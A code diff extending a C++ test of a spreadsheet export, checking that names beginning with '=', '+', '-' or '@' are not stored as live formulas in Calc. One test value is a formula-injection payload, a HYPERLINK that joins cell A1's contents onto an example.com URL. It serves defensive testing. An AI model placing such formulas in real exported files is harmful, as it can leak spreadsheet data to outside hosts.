@@ -39,6 +39,11 @@ estimate::PositionList TrickyList() {
         estimate_test::PipeRow("Ошибка", calc::ShapeKind::Round, {"20", "", "11", "", "1000", "1"},
                                "2", 0),
     };
+    // Names a spreadsheet would run as formulas, and names that are numbers.
+    for (const char* name : {"=1+2", "=HYPERLINK(\"http://example.com/\"&A1;\"click\")",
+                             "+7 (495) 000-00-00", "-1+1", "@SUM(A1:A2)", "-", "-5", "-1,5"})
+        rows.push_back(estimate_test::PipeRow(name, calc::ShapeKind::Round,
+                                              {"20", "", "2", "", "1000", "1"}, "2", 0));
     rows[0].position.pricePerKilogram = "350,5";
     rows[0].position.coatingPerSquareMetre = "120";
     rows[2].position.pricePerKilogram = "410";
@@ -104,6 +109,7 @@ int Write(const QString& folder) {
 
 struct Cell {
     bool number = false;
+    bool formula = false;
     std::string value; // office:value for a number
     std::string text;
 };
@@ -129,6 +135,7 @@ std::optional<std::vector<std::vector<Cell>>> ReadCells(const QString& path) {
             const QXmlStreamAttributes attributes = xml.attributes();
             Cell read;
             read.number = attributes.value("office:value-type") == u"float";
+            read.formula = attributes.hasAttribute("table:formula");
             read.value = encoding::ToUtf8(attributes.value("office:value"));
             const int repeated =
                 std::max(1, attributes.value("table:number-columns-repeated").toInt());
@@ -167,6 +174,12 @@ bool LooksLikeANumber(const std::string& text) {
     return calc::NumberFromText(text).has_value();
 }
 
+// The export marks a text that would run as a formula with a quote in front;
+// Calc may show the text with the quote or take the quote as its mark.
+std::string Unmarked(const std::string& text) {
+    return text.starts_with('\'') ? text.substr(1) : text;
+}
+
 int Compare(const char* what, const std::vector<std::vector<Cell>>& cells,
             const std::vector<estimate::csv::Record>& records, std::size_t firstRow, Texts texts) {
     int faults = 0;
@@ -181,7 +194,9 @@ int Compare(const char* what, const std::vector<std::vector<Cell>>& cells,
                              expected.c_str(), why.c_str());
                 ++faults;
             };
-            if (expected.empty()) {
+            if (cell.formula) {
+                fault("a formula: \"" + cell.text + "\"");
+            } else if (expected.empty()) {
                 if (cell.number || !cell.text.empty())
                     fault("not empty: \"" + cell.text + "\"");
             } else if (IsNumberColumn(static_cast<Column>(c))) {
@@ -194,7 +209,7 @@ int Compare(const char* what, const std::vector<std::vector<Cell>>& cells,
             } else if (texts == Texts::LookingLikeNumbersBecomeNumbers &&
                        LooksLikeANumber(expected)) {
                 continue;
-            } else if (cell.number || cell.text != expected) {
+            } else if (cell.number || (cell.text != expected && cell.text != Unmarked(expected))) {
                 fault("not the text; Calc has \"" + cell.text + "\"");
             }
         }
